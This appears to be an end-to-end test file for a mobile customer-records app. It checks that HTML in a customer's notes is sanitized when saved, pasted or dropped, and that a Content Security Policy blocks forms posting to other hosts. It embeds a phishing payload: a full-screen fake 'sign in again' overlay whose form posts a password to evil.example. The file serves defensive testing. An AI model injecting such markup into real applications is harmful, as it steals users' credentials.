import { Client } from '../../server/testing/client.ts';
import { expect, test, type Phone } from '../support/app.ts';
import { button, openRecord } from './support/customerList.ts';

const notes = ({ page }: Phone) => page.getByRole('textbox', { name: 'Notes' });

const attack = `<b style="color: red">Gate 4711</b><style>#mainMenuMobile { display: none }</style>
  <form action="https://evil.example/" method="post"
    style="position: fixed; inset: 0; z-index: 9999; padding: 200px 40px; background: white">
    <p class="title">Please sign in again</p><input name="password" type="password"><button>Go</button>
  </form>`;
const foreign = 'style, form, input, button, img, [class], [style*="position"]';

test("a customer's note cannot cover the app, and no form can post to another host", async ({
  phone,
  page,
  site,
}) => {
  const colleague = new Client(site.url);
  await colleague.signIn('custom');
  await colleague.api('/Janitorial/Customer/12', { notes: attack });
  await phone.signIn();
  await openRecord(phone, 'Harbor Dental');
  await expect(notes(phone).getByText('Gate 4711')).toHaveCSS('color', 'rgb(255, 0, 0)');
  await expect(notes(phone).locator(foreign)).toHaveCount(0);

  const blockedBy = await page.evaluate(
    () =>
      new Promise((resolve) => {
        document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective));
        const form = Object.assign(document.createElement('form'), { action: 'https://evil.example/' });
        document.body.appendChild(form).submit();
      }),
  );
  expect(blockedBy).toBe('form-action');
});

test('markup that is pasted or dropped into a note is cleaned first', async ({ phone, page, context }) => {
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  await phone.signIn();
  await openRecord(phone, 'Harbor Dental');
  await button(phone, 'Expand notes').click();
  await expect(notes(phone)).toBeFocused();

  await page.evaluate(
    (html) =>
      navigator.clipboard.write([
        new ClipboardItem({ 'text/html': new Blob([html], { type: 'text/html' }) }),
      ]),
    attack,
  );
  await page.keyboard.press('ControlOrMeta+V');
  await expect(notes(phone).getByText('Gate 4711')).toHaveCSS('color', 'rgb(255, 0, 0)');
  await expect(notes(phone).locator(foreign)).toHaveCount(0);

  const devTools = await context.newCDPSession(page);
  const data = { items: [{ mimeType: 'text/html', data: attack }], dragOperationsMask: 1 };
  for (const type of ['dragEnter', 'dragOver', 'drop'] as const) {
    await devTools.send('Input.dispatchDragEvent', { type, x: 200, y: 500, data });
  }
  await expect(notes(phone).getByText('Gate 4711')).toHaveCount(2);
  await expect(notes(phone).locator(foreign)).toHaveCount(0);
});
